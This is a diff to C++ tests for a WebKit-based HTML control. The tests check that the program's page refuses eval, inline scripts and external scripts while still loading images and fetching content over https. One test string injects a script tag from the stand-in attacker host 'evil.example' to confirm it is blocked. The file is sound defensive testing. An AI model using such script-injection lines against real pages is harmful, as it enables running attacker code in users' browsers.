@@ -677,13 +677,24 @@ TEST_F(Window, RunCreatesLoopsAndDestroys)
 
 TEST_F(Window, TheProgramsOwnPageLoadsTitlesAndShowsItself)
 {
-    // The page asks for content from the internet; in tests every web request
-    // goes to a loopback port where nothing listens.
-    WebKitNetworkProxySettings* proxy = webkit_network_proxy_settings_new("http://127.0.0.1:9", nullptr);
-    webkit_website_data_manager_set_network_proxy_settings(
-        webkit_web_context_get_website_data_manager(webkit_web_context_get_default()), WEBKIT_NETWORK_PROXY_MODE_CUSTOM,
-        proxy);
-    webkit_network_proxy_settings_free(proxy);
+    // Every web request of the page goes to this loopback server as its
+    // proxy: it sees what the page asks of the outside.
+    LoopbackHttpServer outside;
+    auto setProxy = [](const std::string& address) {
+        WebKitWebsiteDataManager* data = webkit_web_context_get_website_data_manager(webkit_web_context_get_default());
+        if (address.empty()) {
+            webkit_website_data_manager_set_network_proxy_settings(data, WEBKIT_NETWORK_PROXY_MODE_DEFAULT, nullptr);
+            return;
+        }
+        WebKitNetworkProxySettings* proxy = webkit_network_proxy_settings_new(address.c_str(), nullptr);
+        webkit_website_data_manager_set_network_proxy_settings(data, WEBKIT_NETWORK_PROXY_MODE_CUSTOM, proxy);
+        webkit_network_proxy_settings_free(proxy);
+    };
+    setProxy("http://" + outside.HostAndPort());
+    struct RestoreProxy {
+        std::function<void(const std::string&)> set;
+        ~RestoreProxy() { set(""); }
+    } restore{setProxy};
     OrvoPageResourcesRegister();
 
     CreateAndLoad(L"", HtmlControl::kDefaultResourcePrefix);
@@ -699,16 +710,61 @@ TEST_F(Window, TheProgramsOwnPageLoadsTitlesAndShowsItself)
     ASSERT_TRUE(PumpUntil([&] { return control->CountOf(WM_CALL_PAGE) >= 1; }));
     EXPECT_EQ(control->messages[0].lParam, PageCallSetMainWindow);
     // Its scripts, style sheets and libraries all came from the resources.
+    // (The page allows no eval: the test evaluates as the host, outside it.)
     auto evaluate = [&](const std::wstring& code) {
-        ScriptResult result;
-        if (!control->CallScript(L"eval", ScriptArguments::One(code), &result) || !result.IsString())
-            return std::wstring(L"<failed>");
-        return result.String();
+        std::string text = "<failed>";
+        bool done = false;
+        const std::string script = StringToUtf8(L"String(" + code + L")");
+        struct Answer {
+            std::string* text;
+            bool* done;
+        } answer{&text, &done};
+        webkit_web_view_evaluate_javascript(
+            control->GetWebView(), script.c_str(), -1, nullptr, nullptr, nullptr,
+            +[](GObject* view, GAsyncResult* result, gpointer data) {
+                auto* a = static_cast<Answer*>(data);
+                if (JSCValue* value = webkit_web_view_evaluate_javascript_finish(WEBKIT_WEB_VIEW(view), result, nullptr)) {
+                    gchar* t = jsc_value_to_string(value);
+                    *a->text = t ? t : "";
+                    g_free(t);
+                    g_object_unref(value);
+                }
+                *a->done = true;
+            },
+            &answer);
+        PumpUntil([&] { return done; });
+        return Utf8ToString(text);
     };
     EXPECT_EQ(evaluate(L"typeof jQuery + ' ' + typeof UI"), L"function object");
     EXPECT_EQ(evaluate(L"document.characterSet"), L"UTF-8");
-    EXPECT_EQ(evaluate(L"String(document.styleSheets.length > 0 && document.styleSheets[0].cssRules.length > 0)"),
-              L"true");
+    EXPECT_EQ(evaluate(L"document.styleSheets.length > 0 && document.styleSheets[0].cssRules.length > 0"), L"true");
+    // The host still calls the page's functions.
+    ScriptResult size;
+    EXPECT_TRUE(control->CallScript(L"bytesToSize", ScriptArguments::One(L"2048"), &size));
+    EXPECT_EQ(size.IsString() ? size.String() : L"", L"2 KB");
+
+    // No script from outside runs in the page, nor one its own code would
+    // write into it; an image from outside still shows.
+    evaluate(L"(function () { var s = document.createElement('script'); s.src = 'http://evil.example/x.js';"
+             L" document.head.appendChild(s); var t = document.createElement('script');"
+             L" t.textContent = 'window.inlineRan = true'; document.head.appendChild(t);"
+             L" new Image().src = 'http://evil.example/pic.png'; return 0; })()");
+    ASSERT_TRUE(PumpUntil([&] {
+        for (const auto& request : outside.Requests())
+            if (request.target == "http://evil.example/pic.png") return true;
+        return false;
+    })) << "the control image was never asked for";
+    EXPECT_EQ(evaluate(L"typeof window.inlineRan"), L"undefined");
+    EXPECT_EQ(evaluate(L"typeof eval('1')"), L"<failed>") << "eval must be refused";
+    bool script = false, plainFeatured = false, secureFeatured = false;
+    for (const auto& request : outside.Requests()) {
+        script = script || request.target.find("x.js") != std::string::npos;
+        plainFeatured = plainFeatured || request.target.find("/qxrb/") != std::string::npos;
+        secureFeatured = secureFeatured || (request.method == "CONNECT" && request.target == "content.orvotelm.com:443");
+    }
+    EXPECT_FALSE(script);
+    EXPECT_FALSE(plainFeatured) << "the featured content is asked for over https only";
+    EXPECT_TRUE(secureFeatured);
 
     PumpFor(500ms);
     cairo_surface_t* surface = nullptr;
@@ -852,4 +908,23 @@ TEST_F(Window, OnlyTheProgramsOwnPageHasTheBridgeAndTheViewNeverLeavesIt)
     EXPECT_NE(Log().find("window.external refused to res://"), std::string::npos);
     control->Evaluate(L"history.pushState(null, '', 'main.html#again'); 0");
     EXPECT_EQ(control->Evaluate(L"external.GetFlag()"), L"boolean:true");
+    // The outside server was reachable all along: an image from it loads.
+    control->Evaluate(L"new Image().src = '" + foreign + L"'; 0");
+    EXPECT_TRUE(PumpUntil([&] { return outside.RequestCount() == 1; }));
+}
+
+TEST_F(Window, ThePageReadsItsServicesWithoutCorsHeadersButNothingElse)
+{
+    LoopbackHttpServer outside;
+    outside.Route("/service/answer.json", LoopbackHttpServer::Ok("{\"ver\":\"1\"}"));
+    outside.Route("/other.json", LoopbackHttpServer::Ok("{}"));
+    CreateAndLoad();
+    control->SetOutsideReads({"http://127.0.0.1/service/*"});
+    auto read = [&](const std::string& path) {
+        return control->Evaluate(L"(function () { var x = new XMLHttpRequest(); x.open('GET', '" +
+                                 Utf8ToString(outside.Url(path)) + L"', false); try { x.send(); }"
+                                 L" catch (e) { return 'failed'; } return x.status + ' ' + x.responseText; })()");
+    };
+    EXPECT_EQ(read("/service/answer.json"), L"string:200 {\"ver\":\"1\"}");
+    EXPECT_EQ(read("/other.json"), L"string:failed");
 }
